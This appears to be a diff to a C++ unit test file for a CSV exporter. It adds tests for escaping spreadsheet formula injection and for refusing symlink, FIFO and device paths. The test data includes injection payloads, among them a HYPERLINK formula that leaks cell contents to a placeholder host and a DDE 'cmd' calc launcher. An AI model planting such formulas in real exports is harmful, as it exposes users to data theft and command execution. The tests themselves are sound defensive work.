@@ -2,11 +2,15 @@
 // row before any file is touched, and a failed write that leaves nothing behind.
 #include <gtest/gtest.h>
 
+#include <sys/stat.h>
+#include <unistd.h>
+
 #include <fstream>
 #include <sstream>
 
 #include "export/csv.h"
 #include "export/text_forms.h"
+#include "services/csv_io/import_frame.h"
 #include "support/shop_fixture.h"
 
 namespace tdm::testing {
@@ -62,6 +66,39 @@ TEST(CsvWriter, quotes_only_what_needs_it_and_ends_every_record_with_a_line_feed
     EXPECT_EQ(*csv_bytes({"only"}, {{""}, {"x"}}), "\xEF\xBB\xBF" "only\n\"\"\nx\n");
 }
 
+TEST(CsvWriter, a_text_a_spreadsheet_would_run_gets_one_apostrophe_and_imports_back_unchanged) {
+    const std::pair<const char*, const char*> cases[] = {
+        {"=HYPERLINK(\"http://x/?a=\"&A1,\"click\")", "'=HYPERLINK(\"http://x/?a=\"&A1,\"click\")"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"@SUM(1+1)", "'@SUM(1+1)"},
+        {"-2+3", "'-2+3"},
+        {"\tTab", "'\tTab"},
+        {"\rReturn", "'\rReturn"},
+        {"+923001234567", "'+923001234567"},
+        {"'=already", "''=already"},
+        {"-123.45", "-123.45"},
+        {"12.34%", "12.34%"},
+        {"-0.05", "-0.05"},
+        {"Ali's shop", "Ali's shop"},
+        {"'quoted'", "'quoted'"},
+        {"", ""},
+    };
+    for (const auto& [cell, written] : cases) {
+        EXPECT_EQ(formula_safe_cell(cell), written) << cell;
+        EXPECT_EQ(formula_safe_cell_removed(written), cell) << cell;
+    }
+
+    std::vector<CsvRecord> rows;
+    for (const auto& [cell, written] : cases) rows.push_back({"x", cell});
+    const auto bytes = csv_bytes({"name", "address"}, rows);
+    ASSERT_TRUE(bytes);
+    EXPECT_NE(bytes->find("\"'=HYPERLINK(\"\"http"), std::string::npos) << *bytes;
+    const auto read = csv_io::read_import_text(*bytes);
+    ASSERT_TRUE(read);
+    ASSERT_EQ(read->size(), rows.size());
+    for (std::size_t i = 0; i < rows.size(); ++i) EXPECT_EQ((*read)[i].cell("address"), rows[i][1]);
+}
+
 TEST(CsvWriter, a_ragged_row_is_an_internal_fault_that_touches_no_file) {
     TempDir dir;
     const auto path = dir.path() / "out.csv";
@@ -94,6 +131,38 @@ TEST(CsvWriter, replaces_a_file_whole_and_a_failed_write_leaves_nothing_behind) 
     for (const auto& e : std::filesystem::directory_iterator(dir.path())) left.push_back(e.path().filename().string());
     std::sort(left.begin(), left.end());
     EXPECT_EQ(left, (std::vector<std::string>{"folder.csv", "out.csv"}));
+}
+
+TEST(CsvWriter, writes_only_regular_files_and_never_through_what_a_path_names) {
+    TempDir dir;
+    namespace fs = std::filesystem;
+    const auto real = dir.path() / "real.csv";
+    std::ofstream(real) << "kept";
+    fs::create_symlink(real, dir.path() / "link.csv");
+    ASSERT_EQ(::mkfifo((dir.path() / "pipe.csv").c_str(), 0600), 0);
+    std::string with_nul = (dir.path() / "cut.csv").string();
+    with_nul.insert(with_nul.size() - 4, std::string("\0", 1));
+
+    const fs::path refused[] = {dir.path() / "link.csv", dir.path() / "pipe.csv", fs::path(with_nul), "/dev/null",
+                                "/dev/full"};
+    for (const auto& target : refused) {
+        auto written = write_csv_file(target, {"n"}, {{"1"}});
+        ASSERT_FALSE(written) << target;
+        EXPECT_EQ(to_api_error(written.error()).messageKey, "errors.exportFailed") << target;
+    }
+    EXPECT_TRUE(fs::is_symlink(dir.path() / "link.csv"));
+    EXPECT_TRUE(fs::is_fifo(dir.path() / "pipe.csv"));
+    EXPECT_TRUE(fs::is_character_file("/dev/null"));
+    EXPECT_EQ(read_file(real), "kept");
+    std::vector<std::string> left;
+    for (const auto& e : fs::directory_iterator(dir.path())) left.push_back(e.path().filename().string());
+    std::sort(left.begin(), left.end());
+    EXPECT_EQ(left, (std::vector<std::string>{"link.csv", "pipe.csv", "real.csv"}));
+
+    ASSERT_TRUE(write_csv_file(real, {"n"}, {{"1"}}));
+    struct stat info {};
+    ASSERT_EQ(::stat(real.c_str(), &info), 0);
+    EXPECT_EQ(info.st_mode & 0777, 0600u);
 }
 
 }  // namespace
